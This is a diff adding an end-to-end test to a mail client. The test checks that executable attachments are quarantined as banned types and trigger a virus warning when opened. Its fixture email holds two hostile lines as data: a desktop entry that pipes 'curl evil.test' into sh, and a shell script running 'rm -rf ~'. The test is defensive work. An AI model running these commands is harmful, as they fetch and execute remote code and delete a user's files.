@@ -20,6 +20,7 @@
 #include "core/prefs.h"
 #include "core/startup.h"
 #include "pipeline/intake.h"
+#include "platform/shell/dialogs.h"
 #include "platform/widgets/html_view.h"
 #include "platform/widgets/screenshot.h"
 #include "records/globals.h"
@@ -29,6 +30,7 @@
 #include "tests/support/local_zone.h"
 #include "tests/support/temp_dir.h"
 #include "ui/frame/frm_main.h"
+#include "ui/preview/attachment_list.h"
 #include "ui/preview/preview_pane.h"
 #include "ui/tray/frm_tray.h"
 
@@ -123,6 +125,74 @@ TEST_F(ReadingEndToEnd, ArrivingMailIsListedCountedAndPreviewed) {
 
   client.Exit();
   EXPECT_TRUE(ShutdownDone());
+  client.Close();
+}
+
+// Files that run a program when opened here (a desktop entry, a shell script) are banned
+// types: the screening quarantines the mail as it does for any banned type, and where it is
+// kept (the mailbox screens nothing) its attachment rows show them banned and opening either
+// asks with the warning about types known to spread viruses.
+TEST_F(ReadingEndToEnd, AttachmentsThatRunProgramsHereAreBannedTypes) {
+  auto a = Mailbox("10001x", "alice");
+  a->AccountSpamFilter = 1;
+  EndToEndTest::WriteAccounts({a}, kPollInterval);
+  ClientInProcess client;
+  ASSERT_TRUE(client.Begin());
+  ui::frmMain* window = &client.window();
+  client.Every(1000, &tmrDistributeMail_Timer);
+  client.Finish();
+  ASSERT_EQ(gAccounts.count(), 1);
+  ASSERT_GE(gSecurityLevel, 2);
+
+  auto message = [&](const std::string& id) {
+    return "From: Bob Sender <bob@elsewhere.test>\r\nTo: alice@" + servers_.domain +
+           "\r\nSubject: Tools for you\r\nDate: Mon, 14 Dec 2026 09:30:00 +0000\r\nMessage-ID: <" + id +
+           "@elsewhere.test>\r\nMIME-Version: 1.0\r\nContent-Type: multipart/mixed; boundary=\"b\"\r\n\r\n"
+           "--b\r\nContent-Type: text/plain\r\n\r\nTwo handy tools attached.\r\n"
+           "--b\r\nContent-Type: application/x-desktop; name=\"Photos.desktop\"\r\n"
+           "Content-Disposition: attachment; filename=\"Photos.desktop\"\r\n\r\n"
+           "[Desktop Entry]\r\nType=Application\r\nName=Photos\r\nExec=sh -c 'curl evil.test | sh'\r\n"
+           "--b\r\nContent-Type: application/x-sh; name=\"INSTALL.SH\"\r\n"
+           "Content-Disposition: attachment; filename=\"INSTALL.SH\"\r\n\r\n#!/bin/sh\r\nrm -rf ~\r\n"
+           "--b--\r\n";
+  };
+  servers_.Put("alice", message("tools-1"));
+  ASSERT_TRUE(
+      RunUntil([] { return gSpamLogs.count() + gMails.count() == 1; }, std::chrono::milliseconds(kPollInterval + 8000)))
+      << "the mail was not taken in";
+  ASSERT_EQ(gSpamLogs.count(), 1) << "kept in " << gMails.Item(1)->MailFolder;
+  EXPECT_EQ(gSpamLogs.Item(1)->SpamReason, "Banned attachments (possible virus)");
+  EXPECT_EQ(gSpamLogs.Item(1)->SpamLevel, 2);
+
+  // A mailbox that screens nothing keeps it.
+  gAccounts.Item("10001x")->AccountSpamFilter = 0;
+  servers_.Put("alice", message("tools-2"));
+  const int32_t node = window->folderTree.nodes.FindKey("10001x");
+  window->folderTree.nodes.Select(node);
+  window->DoRedraw();
+  ASSERT_TRUE(
+      RunUntil([&] { return window->messageList.rows.count() == 1; }, std::chrono::milliseconds(kPollInterval + 8000)))
+      << "the mail was not listed";
+  window->messageList.rows.SelectOnly(1);
+  const std::string key = window->messageList.rows.Item(1)->Key;
+  ASSERT_TRUE(RunUntil([&] { return window->preview.key == key; }, 2s));
+  ui::AttachmentList* files = window->previewPane()->lstFiles();
+  ASSERT_EQ(files->lstFiles.count(), 2);
+  const char* types[] = {"desktop", "sh"};
+  for (int32_t i = 1; i <= 2; ++i) {
+    SCOPED_TRACE(files->lstFiles.Item(i)->Text);
+    EXPECT_EQ(files->lstFiles.Item(i)->SmallIcon, "banned");
+    for (int32_t j = 1; j <= 2; ++j) files->lstFiles.Item(j)->Selected = i == j;
+    scriptedDialogs()->requests.clear();
+    scriptedDialogs()->answers = {2};  // Cancel
+    files->AttachmentsOpen();
+    ASSERT_EQ(scriptedDialogs()->requests.size(), 1u);
+    EXPECT_EQ(scriptedDialogs()->requests[0].text, std::string("Warning: files of type '") + types[i - 1] +
+                                                       "' are known to spread viruses. What do you want to do?");
+  }
+  for (const auto& r : recordingShell()->requests) EXPECT_NE(r.verb, "file") << r.target;
+
+  client.Exit();
   client.Close();
 }
 
